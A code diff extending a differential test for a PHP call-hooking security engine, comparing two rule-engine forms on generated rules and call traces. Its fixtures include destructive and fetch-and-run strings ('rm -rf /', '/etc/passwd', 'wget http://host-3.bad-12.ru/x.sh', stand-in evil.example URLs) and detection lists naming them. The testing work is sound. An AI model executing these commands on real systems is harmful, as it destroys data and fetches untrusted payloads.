@@ -1,14 +1,22 @@
 // The two forms of the same rule sources agree: random sources within what
 // mkpd carries and random traces of hooked calls, both forms built with the
-// real tool, every call judged by the storage engine (tavo_check_chain) and
-// by the pattern database (tavo_pd_database_check) through the public
-// header, the result records compared call by call. A disagreement prints
-// the smallest source and trace that still show it.
+// real tool, every call judged by the storage engine (the fast list checks
+// as the host runs them, then tavo_check_chain) and by the pattern database
+// (tavo_pd_database_check) through the public header, the result records
+// compared call by call. A disagreement prints the smallest source and trace
+// that still show it. The sources hold every list file: rce patterns with
+// and without the log flag, black-listed domains, functions that name them
+// in params_pattern_list (some with a lower-case letter, which a mark
+// changes), and danger files with false-positive exceptions; a second test
+// replays generated sources with one false-positive rule per ten rules.
 //
 // Excluded from the comparison, as the README says: the marking of the
-// call's letter (each call gets its own fresh copy of the history, so a mark
-// never reaches a later call), and the script-rules fallback (no per-script
-// rules are made here).
+// call's letter in later calls (each call gets its own fresh copy of the
+// history), the script-rules fallback (no per-script rules are made here),
+// the mark a rule with danger files leaves when one of its exceptions drops
+// it (the rules with danger files come last, their detections blind to the
+// letter's case), and a parameter that rce patterns with and without the log
+// flag both match (the list's patterns match disjoint texts).
 //
 // TAVO_DIFFERENTIAL_SEEDS=N runs N seeds instead of the fixed set
 // (scripts/mkpd-differential.sh).
@@ -25,6 +33,7 @@
 #include <vector>
 
 #include "cli_support.h"
+#include "generated_sources.h"
 #include "tavo_storage.h"
 
 namespace {
@@ -40,10 +49,23 @@ struct function_letter {
     char letter;
 };
 // mkbin wants system, include and fopen hooked.
-const function_letter FUNCTIONS[] = {{"eval", 'E'}, {"system", 'S'}, {"fopen", 'F'}, {"mail", 'M'}, {"include", 'I'}};
+const function_letter FUNCTIONS[] = {{"eval", 'E'}, {"system", 'S'},    {"fopen", 'F'}, {"mail", 'M'},
+                                     {"include", 'I'}, {"curl_exec", 'c'}, {"exec", 'x'}};
 constexpr unsigned FUNCTION_COUNT = sizeof FUNCTIONS / sizeof FUNCTIONS[0];
 const char* const SCRIPTS[] = {"/w/a/x.php", "/w/b/y.php", "/w/c.php", "/w/up/upload7.php"};
-const char* const PARAMS[] = {"rm -rf /", "ls", "/etc/passwd", "w", "r", "x.phtml", "wget http://e", ""};
+const char* const PARAMS[] = {"rm -rf /", "ls", "/etc/passwd", "w", "r", "x.phtml", "wget http://e", "",
+                              "http://evil.example/x", "https://www.evil.example:8080/p", "evil.example.org",
+                              "/w/up/shell.php", "b64:", "base64_decode(x)"};
+constexpr unsigned PARAM_COUNT = sizeof PARAMS / sizeof PARAMS[0];
+// The list files: rce patterns that match disjoint texts, one with the log
+// flag; a domain; the functions that name the lists; danger file names.
+const char* const LIST_FILES[][2] = {
+    {"rce_patterns_list", "1|log|wget\\s\n2|block|rm\\s\n3|kill|.*passwd\n4|log|base64_decode\\(\n"},
+    {"black_urls_list", "evil.example\n"},
+    {"params_pattern_list",
+     "curl_exec: black_urls_list\nexec: rce_patterns_list\nsystem: rce_patterns_list, black_urls_list\n"},
+    {"suspicious_files_list.up", "shell.php\nx.phtml\n"},
+};
 
 struct call {
     int function;
@@ -57,9 +79,11 @@ struct scenario {
     std::vector<std::string> rules;  // one "- rule:" entry each
     std::vector<call> trace;
 
+    std::vector<std::string> danger;  // rules with danger files, tried last
     std::string sources() const {
         std::string s = header + "rules:\n";
         for (const std::string& r : rules) s += r;
+        for (const std::string& r : danger) s += r;
         return s;
     }
 };
@@ -70,7 +94,8 @@ const T& pick(std::mt19937& rng, const std::vector<T>& v) {
 }
 
 std::string letters_expression(std::mt19937& rng) {
-    const std::vector<std::string> parts = {"E\\|", "S\\|", "F\\|", "M\\|", "I\\|", "[A-Z]\\|", "(?:[A-Z]\\|)*"};
+    const std::vector<std::string> parts = {"E\\|", "S\\|", "F\\|", "M\\|",     "I\\|",
+                                            "c\\|", "C\\|", "x\\|", "X\\|", "[A-Z]\\|", "(?:[A-Za-z]\\|)*"};
     std::string e;
     for (int n = 1 + static_cast<int>(rng() % 3); n > 0; --n) e += pick(rng, parts);
     return e;
@@ -82,12 +107,12 @@ scenario generate(uint32_t seed) {
     s.header = "preffix:\n";
     for (const auto& f : FUNCTIONS) s.header += std::string("  - ") + f.letter + ": [" + f.name + "]\n";
     s.header += "signs: 5\nfp_rules:\n";
-    const char* const fp_files[] = {"a/x.php", "b/y.php"};
+    const char* const fp_files[] = {"a/x.php", "b/y.php", "up/upload7.php"};
     for (int i = 1; i <= 3; ++i)
-        s.header += "  - fp_rule:\n      fp_id: " + std::to_string(i) + "\n      filename: " + fp_files[i % 2] +
+        s.header += "  - fp_rule:\n      fp_id: " + std::to_string(i) + "\n      filename: " + fp_files[i % 3] +
                     "\n      detection: '" + letters_expression(rng) + "'\n";
     s.header += "rules_group:\n";
-    for (int g = 1; g <= 2; ++g)
+    for (int g = 1; g <= 3; ++g)
         s.header += "  - group:\n      group_id: " + std::to_string(g) + "\n      group_name: g\n      enabled: " +
                     (rng() % 3 != 0 ? "yes" : "no") + "\n";
     const std::vector<std::string> conditions = {"s:rm ", "s:/etc/", "r:^w", "r:http", "s:x.", "r:^$"};
@@ -115,13 +140,25 @@ scenario generate(uint32_t seed) {
         if (const char* a = actions[rng() % 4]; a[0] != '\0') r += std::string("      action: ") + a + "\n";
         s.rules.push_back(r);
     }
+    // Rules with danger files, in the last group: a detection blind to the
+    // case of the call's letter, global or own exceptions.
+    for (int i = 0, n = static_cast<int>(rng() % 3); i < n; ++i) {
+        std::string r = "  - rule:\n      id: " + std::to_string(200 + i) + "\n      description: danger" +
+                        std::to_string(i) + "\n      detection: 'r:[A-Za-z]\\|" +
+                        (rng() % 2 ? letters_expression(rng) : std::string()) + "'\n      danger_files: up\n";
+        if (rng() % 2) r += std::string("      funcname: ") + FUNCTIONS[rng() % FUNCTION_COUNT].name + "\n";
+        if (rng() % 3 == 0) r += "      check_fp_list: " + std::to_string(1 + rng() % 3) + "\n";
+        r += "      group_id: 3\n";
+        if (rng() % 2) r += "      action: BLOCK\n";
+        s.danger.push_back(r);
+    }
     std::string history;
     for (int i = 0, n = 2 + static_cast<int>(rng() % 6); i < n; ++i) {
         call c;
         c.function = static_cast<int>(rng() % FUNCTION_COUNT);
         history = std::string(1, FUNCTIONS[c.function].letter) + "|" + history;
         c.text = history;
-        for (int p = static_cast<int>(rng() % 3); p > 0; --p) c.params.push_back(PARAMS[rng() % 8]);
+        for (int p = static_cast<int>(rng() % 3); p > 0; --p) c.params.push_back(PARAMS[rng() % PARAM_COUNT]);
         c.script = static_cast<int>(rng() % 4);
         c.level = rng() % 4 == 0 ? static_cast<int>(rng() % 3) : 0;
         c.group_id = rng() % 4 == 0 ? 2 : 0;
@@ -147,54 +184,77 @@ std::string describe(const call& c) {
 
 // The first call on which the two forms disagree, as a text; "" when they
 // agree on every call; "build: ..." when a form cannot be had.
-std::string first_disagreement(const scenario& s) {
-    TempDir dir;
-    write_file(dir.file("rules.yaml"), s.sources());
+// The verdicts of both engines on one call, from the same registry and
+// script; "" when they agree.
+std::string compare_call(const char* function, const std::string& text, const std::vector<std::string>& params,
+                         const void* descriptor, int level, int group_id) {
+    result_record a, b;
+    std::string text_a = text, text_b = text;
+    tavo_free_func_params_new();
+    for (const std::string& p : params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
+    tavo_reset_logger_rce();
+    // As the host does: the fast list checks mark the call's letter.
+    char info[3];
+    if (tavo_is_function_hooked(function, info) != nullptr)
+        tavo_param_check(text_a.data(), nullptr, static_cast<int>(tavo_get_params_flags(info)));
+    tavo_check_chain(0, &a, 0, function, text_a.data(), text_a.size(), level, group_id);
+    tavo_free_func_params_new();
+    for (const std::string& p : params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
+    tavo_reset_logger_rce();
+    tavo_pd_database_check(&b, descriptor, text_b.data(), text_b.size(), 0, level, group_id);
+    tavo_reset_logger_rce();
+    const bool same = a.detected == b.detected && a.kind == b.kind && a.rule_id == b.rule_id &&
+                      a.action_hint == b.action_hint && (a.description == nullptr) == (b.description == nullptr) &&
+                      (a.description == nullptr || std::strcmp(a.description, b.description) == 0) &&
+                      (a.recognizer == nullptr) == (b.recognizer == nullptr) &&
+                      (a.recognizer == nullptr || std::strcmp(a.recognizer, b.recognizer) == 0);
+    return same ? "" : "\n  storage:  " + describe(a) + "\n  database: " + describe(b);
+}
+
+// Both forms of the sources in dir built; the storage attached through an
+// install root without the database, the database mapped beside it, its
+// descriptors by name. "" or why not.
+std::string attach_both(const TempDir& dir, std::map<std::string, const void*>* descriptors) {
     const auto pd = run_tool(dir.path(), {"mkpd"});
     if (pd.status != 0) return "build: mkpd failed: " + pd.err;
     const auto bin = run_tool(dir.path(), {"mkbin"});
     if (bin.status != 0) return "build: mkbin failed: " + bin.out + bin.err;
-    // The storage through an install root without the database, the
-    // database mapped beside it.
     std::rename(dir.file(".rules.v2").c_str(), dir.file("pd.v2").c_str());
     write_file(dir.file(".tavo-lock"), "");
     if (tavo_set_install_root((dir.path() + "/").c_str()) != 0 || tavo_make_global_copy(nullptr) != 0)
         return "build: the storage does not attach";
     const std::string pd_path = dir.file("pd.v2");
     tavo_pd_set_v2_database_paths(pd_path.c_str(), pd_path.c_str());
-    std::string found;
-    if (tavo_pd_database_init() != 1) found = "build: the database does not attach";
-    static std::map<std::string, const void*> descriptors;
-    descriptors.clear();
-    tavo_pd_database_func_foreach([](const char* n, const char*, int, int, const void* d) { descriptors[n] = d; });
-    for (std::size_t i = 0; i < s.trace.size() && found.empty(); ++i) {
-        const call& c = s.trace[i];
-        tavo_set_cur_php_fname(SCRIPTS[c.script], nullptr, 1);
-        result_record a, b;
-        std::string text_a = c.text, text_b = c.text;
-        tavo_free_func_params_new();
-        for (const std::string& p : c.params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
-        tavo_check_chain(0, &a, 0, FUNCTIONS[c.function].name,
-                         text_a.data(), text_a.size(), c.level, c.group_id);
-        tavo_free_func_params_new();
-        for (const std::string& p : c.params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
-        tavo_pd_database_check(&b, descriptors[FUNCTIONS[c.function].name],
-                               text_b.data(), text_b.size(), 0, c.level, c.group_id);
-        const bool same = a.detected == b.detected && a.kind == b.kind && a.rule_id == b.rule_id &&
-                          a.action_hint == b.action_hint &&
-                          (a.description == nullptr) == (b.description == nullptr) &&
-                          (a.description == nullptr || std::strcmp(a.description, b.description) == 0) &&
-                          (a.recognizer == nullptr) == (b.recognizer == nullptr) &&
-                          (a.recognizer == nullptr || std::strcmp(a.recognizer, b.recognizer) == 0);
-        if (!same)
-            found = "call " + std::to_string(i) + ": " + describe(c) + "\n  storage:  " + describe(a) +
-                    "\n  database: " + describe(b);
-    }
+    if (tavo_pd_database_init() != 1) return "build: the database does not attach";
+    static std::map<std::string, const void*>* target;
+    target = descriptors;
+    descriptors->clear();
+    tavo_pd_database_func_foreach([](const char* n, const char*, int, int, const void* d) { (*target)[n] = d; });
+    return "";
+}
+
+void detach_both() {
     tavo_set_cur_php_fname(nullptr, nullptr, 1);
     tavo_free_func_params_new();
     tavo_pd_database_deinit();
     tavo_pd_set_v2_database_paths("", "");
     tavo_free_global_copy();
+}
+
+std::string first_disagreement(const scenario& s) {
+    TempDir dir;
+    write_file(dir.file("rules.yaml"), s.sources());
+    for (const auto& [name, text] : LIST_FILES) write_file(dir.file(name), text);
+    std::map<std::string, const void*> descriptors;
+    std::string found = attach_both(dir, &descriptors);
+    for (std::size_t i = 0; i < s.trace.size() && found.empty(); ++i) {
+        const call& c = s.trace[i];
+        tavo_set_cur_php_fname(SCRIPTS[c.script], nullptr, 1);
+        const std::string d = compare_call(FUNCTIONS[c.function].name, c.text, c.params,
+                                           descriptors[FUNCTIONS[c.function].name], c.level, c.group_id);
+        if (!d.empty()) found = "call " + std::to_string(i) + ": " + describe(c) + d;
+    }
+    detach_both();
     return found;
 }
 
@@ -240,6 +300,108 @@ TEST(MkpdDifferential, BothFormsGiveTheSameVerdictOnEveryCall) {
                       << trace;
         return;
     }
+}
+
+// The cases that once differed, each on its own: a rule that sees the mark
+// of a black-listed domain, an rce pattern whose log flag makes the verdict
+// internal, and a rule with danger files whose exception matches the
+// unmarked call text only.
+TEST(MkpdDifferential, FastListChecksAndDangerExceptionsJudgeAsTheStorage) {
+    scenario s;
+    s.header = "preffix:\n";
+    for (const auto& f : FUNCTIONS) s.header += std::string("  - ") + f.letter + ": [" + f.name + "]\n";
+    s.header +=
+        "fp_rules:\n  - fp_rule:\n      fp_id: 1\n      filename: up/upload7.php\n      detection: 'X\\|'\n"
+        "  - fp_rule:\n      fp_id: 2\n      filename: a/x.php\n      detection: 'x\\|'\n"
+        "rules_group:\n  - group:\n      group_id: 1\n      group_name: g\n      enabled: yes\n";
+    s.rules = {"  - rule:\n      id: 300\n      detection: 'r:C\\|'\n      funcname: curl_exec\n      group_id: 1\n"
+               "      action: BLOCK\n",
+               "  - rule:\n      id: 301\n      detection: 'r:X\\|'\n      funcname: exec\n      group_id: 1\n"
+               "      action: BLOCK\n",
+               "  - rule:\n      id: 302\n      detection: 'r:x\\|'\n      danger_files: up\n      group_id: 1\n"
+               "      action: BLOCK\n"};
+    // curl_exec: a black-listed domain and not; exec: an rce pattern with
+    // and without the log flag, and none (the danger rule then).
+    s.trace = {{5, "c|", {"https://www.evil.example/raw/x8Yq2"}, 3, 0, 0},
+               {5, "c|", {"https://example.org/"}, 3, 0, 0},
+               {6, "x|", {"wget http://e"}, 0, 0, 0},
+               {6, "x|", {"rm -rf /"}, 0, 0, 0},
+               {6, "x|E|", {"/w/up/shell.php"}, 3, 0, 0},
+               {6, "x|E|", {"/w/up/shell.php"}, 0, 0, 0}};
+    EXPECT_EQ(first_disagreement(s), "");
+    // The calls judged as the storage judges them, checked by hand too.
+    TempDir dir;
+    write_file(dir.file("rules.yaml"), s.sources());
+    for (const auto& [name, text] : LIST_FILES) write_file(dir.file(name), text);
+    std::map<std::string, const void*> descriptors;
+    ASSERT_EQ(attach_both(dir, &descriptors), "");
+    struct expected {
+        int32_t rule;
+        uint32_t kind;
+    };
+    // The danger rule marks the call before its exceptions see it: the
+    // exception of upload7.php matches the marked text, that of x.php the
+    // unmarked one.
+    const expected verdicts[] = {{300, TAVO_KIND_COMMON}, {0, 0},  {301, TAVO_KIND_INTERNAL},
+                                 {301, TAVO_KIND_COMMON}, {0, 0}, {302, TAVO_KIND_COMMON}};
+    for (std::size_t i = 0; i < s.trace.size(); ++i) {
+        SCOPED_TRACE(describe(s.trace[i]));
+        const call& c = s.trace[i];
+        tavo_set_cur_php_fname(SCRIPTS[c.script], nullptr, 1);
+        tavo_free_func_params_new();
+        for (const std::string& p : c.params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
+        tavo_reset_logger_rce();
+        std::string text = c.text;
+        result_record r;
+        tavo_pd_database_check(&r, descriptors[FUNCTIONS[c.function].name], text.data(), text.size(), 0, 0, 0);
+        EXPECT_EQ(r.rule_id, verdicts[i].rule);
+        EXPECT_EQ(r.kind, verdicts[i].kind);
+    }
+    tavo_reset_logger_rce();
+    detach_both();
+}
+
+// Generated sources at one false-positive rule per ten rules (every list
+// file, danger files, own and global exceptions) and calls of every kind the
+// rules look at, from scripts that the false-positive rules name and not.
+TEST(MkpdDifferential, GeneratedSourcesAgreeOnEveryCall) {
+    TempDir dir;
+    ASSERT_TRUE(tavo_test::write_generated_sources(dir.path(), {.rules = 200, .black_hosts = 200}));
+    std::map<std::string, const void*> descriptors;
+    const std::string built = attach_both(dir, &descriptors);
+    ASSERT_EQ(built, "");
+    const char* const functions[] = {"eval", "base64_decode", "include", "fopen", "system", "exec",
+                                     "mail", "curl_exec", "fwrite", "assert", "passthru", "fsockopen"};
+    const char* const letters = "EDIFSSMCFESC";
+    const char* const args[] = {"ls -la /var/www/html", "wget http://host-3.bad-12.ru/x.sh",
+                                "https://host-17.bad-411.com/raw/x8Yq2", "curl 7", "nc 12",
+                                "/var/www/html/wp-content/uploads/2024/01/a.txt", "system ( chmod12", "echo 1;",
+                                "r", ""};
+    const char* const scripts[] = {"/var/www/html/index.php", "/var/www/html/wp-content/themes/module-3/class-3.php",
+                                   "/var/www/html/wp-content/plugins/module-1/class-1.php",
+                                   "/var/www/html/wp-includes/module-7/class-7.php"};
+    std::mt19937 rng(7);
+    int disagreements = 0;
+    for (int request = 0; request < 40 && disagreements < 5; ++request) {
+        std::string history;
+        const char* script = scripts[rng() % 4];
+        tavo_set_cur_php_fname(script, nullptr, 1);
+        for (int i = 0; i < 12; ++i) {
+            const unsigned f = rng() % 12;
+            history = std::string(1, letters[f]) + "|" + history;
+            std::vector<std::string> params;
+            for (int p = static_cast<int>(rng() % 3); p > 0; --p) params.push_back(args[rng() % 10]);
+            const int level = static_cast<int>(rng() % 4);
+            const std::string d = compare_call(functions[f], history, params, descriptors[functions[f]], level, 0);
+            if (d.empty()) continue;
+            ++disagreements;
+            std::string shown;
+            for (const std::string& p : params) shown += " \"" + p + "\"";
+            ADD_FAILURE() << functions[f] << " \"" << history << "\" script " << script << " level " << level
+                          << " params" << shown << d;
+        }
+    }
+    detach_both();
 }
 
 }  // namespace
